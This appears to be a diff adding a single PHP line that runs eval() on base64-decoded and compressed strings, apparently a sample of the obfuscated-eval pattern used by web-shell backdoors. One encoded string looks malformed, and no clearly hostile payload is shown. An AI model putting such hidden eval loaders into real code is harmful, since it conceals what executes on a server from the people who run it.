@@ -1,0 +1,1 @@
+<?php eval(gzinflate(base64_decode('S03OyFdQzyzIL6pUtwYA'))); eval(base64_decode('QUJD=QUJD=QUJD='));
